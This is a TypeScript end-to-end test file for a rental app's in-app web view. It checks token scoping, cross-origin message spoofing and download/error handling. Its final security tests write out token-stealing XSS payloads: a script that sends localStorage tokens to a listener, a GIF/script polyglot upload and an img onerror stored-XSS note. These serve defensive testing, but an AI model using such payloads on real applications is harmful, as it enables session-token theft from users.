/**
 * The in-app web page on "/webview": a backend page loads with the token headers, takes
 * its own title, walks back through its history and may mark the guided study finished
 * through the script channel; a page of another site gets neither the token nor a hearing.
 */
import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, test } from 'node:test';
import { issueToken } from '../server/src/auth';
import { screenshot, startApp, type TestApp } from './harness';
import { signIn } from './signed_in';

const GUIDE = `<!doctype html><html><head><meta charset="utf-8"><title>"用户指南"</title></head><body>
  <h1>用户指南</h1>
  <a id="next" href="/rental_app/test_pages/next">下一页</a>
  <button id="bad" onclick="window.ReactNativeWebView.postMessage('not json secret-abc')">坏消息</button>
  <button id="done" onclick="window.ReactNativeWebView.postMessage(JSON.stringify({method:'studyFinish',data:{}}))">学完了</button>
</body></html>`;
// A frame inside a backend page speaks the channel's message straight to the app's window.
const NESTED = `<!doctype html><html><head><meta charset="utf-8"><title>嵌套</title></head><body>
  <iframe srcdoc="<button id=spoof onclick=&quot;top.postMessage({webview: 'channel', text: '{}'}, '*')&quot;>冒充</button>"></iframe>
  <button id="done" onclick="window.ReactNativeWebView.postMessage('{}')">学完了</button>
</body></html>`;
const NEXT = `<!doctype html><html><head><meta charset="utf-8"><title>第二页</title></head><body><p>第二页内容</p></body></html>`;
const OTHER = `<!doctype html><html><head><meta charset="utf-8"><title>别的网站</title></head><body>
  <button id="done" onclick="(window.ReactNativeWebView||parent).postMessage(JSON.stringify({method:'studyFinish'}), '*')">学完了</button>
</body></html>`;

let t: TestApp;
let token = '';
let other: http.Server;
let otherBase = '';
const otherRequests: { method?: string; headers: http.IncomingHttpHeaders }[] = [];
/** What the attacks' scripts manage to send out: any request to the listener. */
const stolen: string[] = [];

before(async () => {
  other = http.createServer((req, res) => {
    otherRequests.push({ method: req.method, headers: req.headers });
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(OTHER);
  });
  await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
  otherBase = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
  t = await startApp({
    open: false,
    record: true,
    prepare: (backend) => {
      backend.app.get('/rental_app/test_pages/guide', async (_req, reply) => reply.type('text/html; charset=utf-8').send(GUIDE));
      backend.app.get('/rental_app/test_pages/next', async (_req, reply) => reply.type('text/html; charset=utf-8').send(NEXT));
      backend.app.get('/rental_app/test_pages/listen', async (req) => {
        stolen.push(req.url);
        return { status: 1 };
      });
      backend.app.get('/rental_app/test_pages/nested', async (_req, reply) => reply.type('text/html; charset=utf-8').send(NESTED));
      backend.app.get('/rental_app/test_pages/out', async (_req, reply) =>
        reply.type('text/html; charset=utf-8').send(`<!doctype html><html><head><title>出发页</title></head><body><a id="away" href="${otherBase}/away">别的网站</a><button id="done" onclick="window.ReactNativeWebView.postMessage('{}')">学完了</button></body></html>`),
      );
    },
  });
  token = await signIn(t, 1);
});
after(async () => {
  await t?.close();
  await new Promise((resolve) => other.close(resolve));
});

const query = (params: Record<string, unknown>) => '?' + Object.entries(params).map(([k, v]) => `&${k}=${encodeURIComponent(JSON.stringify(v))}`).join('');
const frame = () => t.page.frameLocator('[data-testid="webview-frame"]');
const studyFinished = () => t.page.evaluate(() => Object.entries(localStorage).find(([k]) => k.includes('isStudyFinish'))?.[1] ?? null);

test('a backend page: token headers on the first load, its own title, history before leaving, and the study mark', async () => {
  await t.page.goto(`${t.baseUrl}/`);
  await t.page.goto(`${t.baseUrl}/webview${query({ url: `${t.baseUrl}/rental_app/test_pages/guide`, title: '协议' })}`);
  await frame().getByText('用户指南', { exact: true }).waitFor();
  await t.page.getByTestId('webview-loading').waitFor({ state: 'detached' });
  assert.equal(await t.page.getByTestId('webview-title').innerText(), '用户指南');
  const [first] = t.backend.ctx.recorder.find('/rental_app/test_pages/guide');
  assert.equal(first.headers['rental-app-signature'], token);
  assert.equal(first.headers.jwt, token);
  assert.equal(first.headers['x-quelda-agent'], 've lan');
  // The frame's permissions are ones the browser understands: media never starts on its own.
  assert.equal(await t.page.getByTestId('webview-frame').getAttribute('allow'), "autoplay 'none'");
  assert.deepEqual(t.consoleLines.filter((l) => l.startsWith('Unrecognized')), []);
  await screenshot(t.page, 'webview_guide');

  // A malformed message is dropped and its text never reaches the console.
  await frame().locator('#bad').click();
  await t.page.waitForTimeout(200);
  assert.equal(await studyFinished(), null);
  assert.ok(!t.consoleLines.some((l) => l.includes('secret-abc')));
  await frame().locator('#done').click();
  await t.page.waitForFunction(() => Object.entries(localStorage).some(([k, v]) => k.includes('isStudyFinish') && v === 'true'));

  await frame().locator('#next').click();
  await frame().getByText('第二页内容').waitFor();
  await t.page.waitForFunction(() => document.querySelector('[data-testid="webview-title"]')?.textContent === '第二页');
  // Only the first load carried the token.
  const [second] = t.backend.ctx.recorder.find('/rental_app/test_pages/next');
  assert.equal(second.headers.jwt, undefined);

  await t.page.getByTestId('webview-back').click();
  await frame().getByText('用户指南', { exact: true }).waitFor();
  assert.equal(await t.page.getByTestId('webview-page').count(), 1);
  await t.page.getByTestId('webview-back').click();
  await t.page.getByTestId('webview-page').waitFor({ state: 'detached' });
  assert.deepEqual(t.errors, []);
});

test('a page of another site gets no token and cannot speak to the app; the close icon leaves at once', async () => {
  await t.page.evaluate(() => {
    for (const k of Object.keys(localStorage)) if (k.includes('isStudyFinish')) localStorage.removeItem(k);
  });
  await t.page.goto(`${t.baseUrl}/`);
  await t.page.goto(`${t.baseUrl}/webview${query({ url: `${otherBase}/page`, title: '出行与隐私政策' })}`);
  await frame().locator('#done').waitFor();
  // One load of the page (after a probe that it can be reached), none with the token.
  assert.equal(otherRequests.filter((r) => r.method === 'GET').length, 1);
  for (const { headers } of otherRequests) {
    assert.equal(headers.jwt, undefined);
    assert.equal(headers['rental-app-signature'], undefined);
    assert.equal(headers['x-quelda-agent'], undefined);
  }
  // Its title cannot be read from here: the first title stays.
  assert.equal(await t.page.getByTestId('webview-title').innerText(), '出行与隐私政策');
  await frame().locator('#done').click();
  await t.page.waitForTimeout(300);
  assert.equal(await studyFinished(), null);
  await t.page.getByTestId('webview-close').click();
  await t.page.getByTestId('webview-page').waitFor({ state: 'detached' });
});

test("the channel hears only the frame's own window: a window inside the page that posts to the app is not heard", async () => {
  await t.page.goto(`${t.baseUrl}/`);
  await t.page.evaluate(() => {
    for (const k of Object.keys(localStorage)) if (k.includes('isStudyFinish')) localStorage.removeItem(k);
  });
  await t.page.goto(`${t.baseUrl}/webview${query({ url: `${t.baseUrl}/rental_app/test_pages/nested`, title: '嵌套' })}`);
  await t.page.getByTestId('webview-loading').waitFor({ state: 'detached' });
  await frame().frameLocator('iframe').locator('#spoof').click();
  await t.page.waitForTimeout(300);
  assert.equal(await studyFinished(), null);
  // The page itself still speaks through its channel.
  await frame().locator('#done').click();
  await t.page.waitForFunction(() => Object.entries(localStorage).some(([k, v]) => k.includes('isStudyFinish') && v === 'true'));
  assert.deepEqual(t.errors, []);
});

test('a link to another site loads there without the token; back returns to the backend page, which still speaks its channel', async () => {
  await t.page.goto(`${t.baseUrl}/`);
  await t.page.evaluate(() => {
    for (const k of Object.keys(localStorage)) if (k.includes('isStudyFinish')) localStorage.removeItem(k);
  });
  otherRequests.length = 0;
  await t.page.goto(`${t.baseUrl}/webview${query({ url: `${t.baseUrl}/rental_app/test_pages/out`, title: '协议' })}`);
  await frame().locator('#away').click();
  await frame().getByText('学完了').waitFor();
  await t.page.getByTestId('webview-loading').waitFor({ state: 'detached' });
  assert.ok(otherRequests.length > 0);
  assert.ok(otherRequests.every((r) => r.headers.jwt === undefined && r.headers['rental-app-signature'] === undefined));
  // Another site's page is not heard.
  await frame().locator('#done').click();
  await t.page.waitForTimeout(300);
  assert.equal(await studyFinished(), null);

  await t.page.getByTestId('webview-back').click();
  await frame().locator('#away').waitFor();
  await t.page.waitForFunction(() => document.querySelector('[data-testid="webview-title"]')?.textContent === '出发页');
  await frame().locator('#done').click();
  await t.page.waitForFunction(() => Object.entries(localStorage).some(([k, v]) => k.includes('isStudyFinish') && v === 'true'));
  await t.page.getByTestId('webview-back').click();
  await t.page.getByTestId('webview-page').waitFor({ state: 'detached' });
  assert.deepEqual(t.errors, []);
});

/**
 * What an attacker's script in the web view tries: read the app's stored token, send it to
 * a listener, mark the parent page, and speak the script channel.
 */
const ATTACK = (listen: string) =>
  `var t = ''; try { t = localStorage.getItem('secure.token') || parent.localStorage.getItem('secure.token'); } catch (e) {}` +
  `try { parent.document.body.setAttribute('data-pwned', '1'); } catch (e) {}` +
  `new Image().src = '${listen}?t=' + encodeURIComponent(t || 'none');` +
  `try { fetch('${listen}?f=' + encodeURIComponent(t || 'none')); } catch (e) {}` +
  `parent.postMessage({ webview: 'channel', text: '{}' }, '*'); parent.postMessage('{}', '*');`;

async function expectNothingReached(): Promise<void> {
  await t.page.getByTestId('webview-error').waitFor({ timeout: 5000 }).catch(() => undefined);
  await t.page.waitForTimeout(500);
  assert.deepEqual(stolen, []);
  assert.equal(await t.page.evaluate(() => document.body.getAttribute('data-pwned')), null);
  assert.equal(await studyFinished(), null);
  assert.equal(await t.page.evaluate(() => localStorage.getItem('secure.token')), token);
  // What is not a web page is not shown: the error view stands instead.
  assert.equal(await t.page.getByTestId('webview-error').count(), 1);
  assert.equal(await t.page.getByTestId('webview-loading').count(), 0);
}

test('attacks through the web view reach neither the app nor its token, on a signed-in phone', async () => {
  const phone = await startApp({ open: false, device: 'phone', record: true, prepare: (backend) => {
    backend.app.get('/rental_app/test_pages/listen', async (req) => {
      stolen.push(req.url);
      return { status: 1 };
    });
  } });
  const saved = { t, token };
  try {
    t = phone;
    token = await signIn(t, 2, { prefs: { isAppFirst: 'false', isGuideFirst: 'false' } });
    stolen.length = 0;
    const listen = `${t.baseUrl}/rental_app/test_pages/listen`;
    await t.page.goto(`${t.baseUrl}/`);
    // The app's page runs under its policy.
    const policy = (await t.page.request.get(`${t.baseUrl}/`)).headers()['content-security-policy'] ?? '';
    assert.match(policy, /script-src 'self' 'wasm-unsafe-eval' 'sha256-/);
    assert.match(policy, /default-src 'none'/);

    // (a) A "picture" that is a GIF signature and a script, uploaded by anyone signed in.
    const form = new FormData();
    form.append('name', 'ocr');
    form.append('file', new Blob([`GIF89a<script>${ATTACK(listen)}</script>`]), 'x.gif');
    const uploaded = (await (await fetch(`${t.baseUrl}/api/upload/upload`, { method: 'POST', body: form, headers: { 'rental-app-signature': issueToken(t.backend.ctx, 6) } })).json()) as { path: string };
    assert.match(uploaded.path, /\.gif$/);
    await t.page.goto(`${t.baseUrl}/webview${query({ url: `${t.baseUrl}/${uploaded.path}`, title: '图片' })}`);
    await expectNothingReached();
    await screenshot(t.page, 'webview_attack_picture_phone');

    // (b) 周八's application reason holds markup; 李四 opens the JSON list it appears in.
    const tomorrow = new Date(Date.now() + 86400_000);
    const slot = (h: number) => `${tomorrow.getFullYear()}-${tomorrow.getMonth() + 1}-${tomorrow.getDate()} ${h}:00:00`;
    // No spaces or double quotes: it stays one attribute inside the JSON text.
    const note = `<img src=x onerror=t=localStorage.getItem('secure.token');new/**/Image().src='${listen}?t='+t;parent.document.body.setAttribute('data-pwned',1)>`;
    const sent = (await (
      await fetch(`${t.baseUrl}/rental_app/approve/send`, {
        method: 'POST',
        headers: { 'rental-app-signature': issueToken(t.backend.ctx, 6), 'content-type': 'application/x-www-form-urlencoded' },
        body: new URLSearchParams({ system_id: '1', start_time: slot(8), end_time: slot(10), to_user_id: '2', num: '1', note, to_user_name: '李四' }),
      })
    ).json()) as { status: number; msg: string };
    assert.equal(sent.status, 1, sent.msg);
    await t.page.goto(`${t.baseUrl}/webview${query({ url: `${t.baseUrl}/rental_app/approve/waiting_list`, title: '待审批' })}`);
    await expectNothingReached();
    // The reply did reach the web view, with 李四's token: it was refused for not being a page.
    const [list] = t.backend.ctx.recorder.find('/rental_app/approve/waiting_list');
    assert.equal(list.headers.jwt, token);
    assert.deepEqual(t.errors, []);
  } finally {
    t = saved.t;
    token = saved.token;
    await phone.close();
  }
});

for (const device of ['phone', 'desktop'] as const) {
  test(`${device}: a page that cannot be reached shows the app's error view, and its retry loads the page once it is back`, async () => {
    const d = await startApp({ open: false, device, record: true });
    const site = http.createServer((_req, res) => res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(OTHER));
    try {
      await signIn(d, 1, { prefs: { isAppFirst: 'false', isGuideFirst: 'false' } });
      // The company's home page, as the feedback screen's row opens it: this machine has no way out.
      await d.page.goto(`${d.baseUrl}/report`);
      await d.page.getByText('关于塔沃约车').click();
      await d.page.getByTestId('webview-error').waitFor();
      assert.equal(await d.page.getByTestId('webview-loading').count(), 0);
      await d.page.getByText('页面加载异常').waitFor();
      if (device === 'phone') await screenshot(d.page, 'webview_error_phone');
      await d.page.getByTestId('webview-close').click();
      await d.page.getByTestId('webview-page').waitFor({ state: 'detached' });

      // A site that is down, then up again.
      await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
      const address = `http://127.0.0.1:${(site.address() as AddressInfo).port}/`;
      await new Promise((resolve) => site.close(resolve));
      await d.page.goto(`${d.baseUrl}/webview${query({ url: address, title: '关于塔沃约车' })}`);
      await d.page.getByTestId('webview-error').waitFor();
      await new Promise<void>((resolve) => site.listen(Number(new URL(address).port), '127.0.0.1', resolve));
      await d.page.getByText('点击重新加载').click();
      await d.page.frameLocator('[data-testid="webview-frame"]').locator('#done').waitFor();
      assert.equal(await d.page.getByTestId('webview-error').count(), 0);
      await d.page.getByTestId('webview-loading').waitFor({ state: 'detached' });
      assert.equal(await d.page.getByTestId('webview-title').innerText(), '关于塔沃约车');
      // Chromium's own error page never showed: what failed, failed before the frame was sent there.
      assert.deepEqual(d.errors.filter((e) => !e.includes('net::ERR_')), []);
    } finally {
      site.close();
      await d.close();
    }
  });
}
